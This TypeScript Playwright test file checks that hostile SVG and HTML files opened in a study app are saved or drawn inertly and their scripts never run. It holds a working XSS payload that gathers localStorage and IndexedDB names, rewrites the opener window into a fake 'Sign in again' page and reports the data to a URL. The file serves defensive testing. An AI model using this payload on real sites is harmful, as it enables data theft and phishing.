import type { Browser, Page, Request } from 'playwright-core';

import { launchBrowser, startJourney } from './support/browser';
import { E2E_DEMO_ORIGIN, E2E_ORIGIN } from './support/config';
import { expectPdfFramed, expectTextDrawn, fileTabOf } from './support/fileTab';
import { text } from './support/onScreen';
import { poll } from './support/poll';
import { chooseFromMenu, openMathematics } from './support/studyMaterial';

let browser: Browser;
beforeAll(async () => {
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser.close();
});

// Where a script of a hostile file reports whatever it reached: any request there means it ran.
const REPORT = `${E2E_DEMO_ORIGIN}/demo-sites/reached`;

/**
 * What a hostile file's script does once it runs: take the sign-in record and the rest of the
 * app's storage, mark the storage, and rename and redraw the app's window through its opener.
 */
const PAYLOAD = `
  const reached = { storage: Object.keys(localStorage) };
  localStorage.setItem('reached-by-file', 'yes');
  try { opener.document.title = 'Pwned'; opener.document.body.innerHTML = '<h1>Sign in again</h1>'; reached.opener = true; } catch (e) {}
  const open = indexedDB.open('velmora');
  open.onsuccess = () => { reached.database = [...open.result.objectStoreNames]; report(); };
  open.onerror = () => report();
  function report() { fetch(${JSON.stringify(REPORT)} + '?' + encodeURIComponent(JSON.stringify(reached)), { mode: 'no-cors' }); }
`;

const HOSTILE_FILES: [what: string, path: string, document: string, contentType: string, body: string][] = [
  [
    'an SVG file with a script',
    '/demo-media/documents/whiteboard.png',
    'Whiteboard photo',
    'image/svg+xml',
    `<svg xmlns="http://www.w3.org/2000/svg" width="100" height="100"><script>${PAYLOAD}</script><rect width="100" height="100"/></svg>`,
  ],
  [
    'an HTML file with a script',
    '/demo-media/documents/assignment-brief.rtf',
    'Assignment brief',
    'text/html',
    `<!DOCTYPE html><title>Brief</title><h1>Assignment brief</h1><script>${PAYLOAD}</script>`,
  ],
];

test.each(HOSTILE_FILES)(
  '%s, opened and kept offline, is saved and never runs as the app',
  async (what, path, documentName, contentType, body) => {
    const journey = await startJourney(browser, `hostile-file-${what.replace(/\W+/g, '-')}`);
    const { page, context } = journey;
    const served: string[] = [];
    // Served as an attacker's server would: with its own type, readable from any origin.
    await context.route(`${E2E_DEMO_ORIGIN}${path}`, (route) => {
      served.push(route.request().url());
      return route.fulfill({ contentType, body, headers: { 'access-control-allow-origin': '*' } });
    });
    const reached: string[] = [];
    const noteReport = (request: Request) => {
      if (request.url().startsWith(REPORT)) reached.push(decodeURIComponent(request.url()));
    };
    context.on('request', noteReport);
    await openMathematics(page);
    const storedBefore = await page.evaluate('JSON.stringify(Object.keys(localStorage).sort())');

    // "Open": the file is saved under its own name; no tab shows it.
    let saved = page.waitForEvent('download');
    await chooseFromMenu(page, documentName, 'Open');
    await text(page, 'Opening file...').waitFor();
    const download = await saved;
    expect(download.suggestedFilename()).toBe(path.slice(path.lastIndexOf('/') + 1));
    expect(download.url()).toMatch(/^blob:http:\/\/127\.0\.0\.1:\d+\//);
    await journey.screenshot('opened');

    // "Make available offline", then "Open" again: the kept copy, saved in the same way.
    await chooseFromMenu(page, documentName, 'Make available offline');
    await text(page, 'File has been downloaded!').waitFor();
    saved = page.waitForEvent('download');
    await chooseFromMenu(page, documentName, 'Open');
    await saved;

    expect(served.length).toBe(2);
    // A file whose name looked viewable had its tab opened at the tap; it closes once the file is saved.
    await poll(() => context.pages().length).toBe(1);
    expect(context.pages()).toEqual([page]);
    // The app's window and storage are as they were, and the file's script never ran.
    await text(page, 'Week 1 - Limits').waitFor();
    await expect(page.title()).resolves.toBe('Velmora');
    expect(page.url().startsWith(E2E_ORIGIN)).toBe(true);
    await expect(page.evaluate('JSON.stringify(Object.keys(localStorage).sort())')).resolves.toBe(storedBefore);
    expect(reached).toEqual([]);

    expect(journey.outsideRequests).toEqual([]);
    await journey.close();
  },
);

const MARKUP = `<!DOCTYPE html><title>Brief</title><h1>Sign in again</h1><script>${PAYLOAD}</script>`;

const SHOWN_FILES: [
  what: string,
  path: string,
  document: string,
  contentType: string,
  title: string,
  drawn: (tab: Page, title: string) => Promise<void>,
][] = [
  [
    'a text file of markup and a script',
    '/demo-media/documents/lecture-notes.pdf',
    'Week 1 - Limits',
    'text/plain; charset=utf-8',
    'Week 1 - Limits.txt',
    (tab) => expectTextDrawn(tab, MARKUP),
  ],
  [
    'a page of HTML served with no telling type under a PDF name',
    '/demo-media/documents/quiz-answers.pdf',
    'answers to quiz 1',
    'application/octet-stream',
    'answers to quiz 1.pdf',
    // Framed as a PDF, which the viewer cannot read.
    (tab, title) => expectPdfFramed(tab, title, { read: false }),
  ],
];

test.each(SHOWN_FILES)(
  '%s is drawn in its tab as the type the app chose, and never runs',
  async (what, path, documentName, contentType, title, drawn) => {
    const journey = await startJourney(browser, `shown-file-${what.replace(/\W+/g, '-')}`);
    const { page, context } = journey;
    await context.route(`${E2E_DEMO_ORIGIN}${path}`, (route) =>
      route.fulfill({ contentType, body: MARKUP, headers: { 'access-control-allow-origin': '*' } }),
    );
    const reached: string[] = [];
    context.on('request', (request) => {
      if (request.url().startsWith(REPORT)) reached.push(decodeURIComponent(request.url()));
    });
    await openMathematics(page);
    const storedBefore = await page.evaluate('JSON.stringify(Object.keys(localStorage).sort())');

    const tab = await fileTabOf(context, () => chooseFromMenu(page, documentName, 'Open'), title);
    await text(page, 'Opening file...').waitFor();
    await drawn(tab, title);
    await tab.screenshot({ path: `artifacts/screens/shown-file-${what.replace(/\W+/g, '-')}.png` });
    // Nothing of the file's markup became the tab's page, and its script never ran.
    expect(await tab.getByRole('heading', { name: 'Sign in again' }).count()).toBe(0);
    await expect(tab.evaluate(() => localStorage.getItem('reached-by-file'))).resolves.toBeNull();
    await tab.close();

    await expect(page.title()).resolves.toBe('Velmora');
    await expect(page.evaluate('JSON.stringify(Object.keys(localStorage).sort())')).resolves.toBe(storedBefore);
    expect(reached).toEqual([]);
    expect(journey.outsideRequests).toEqual([]);
    await journey.close();
  },
);
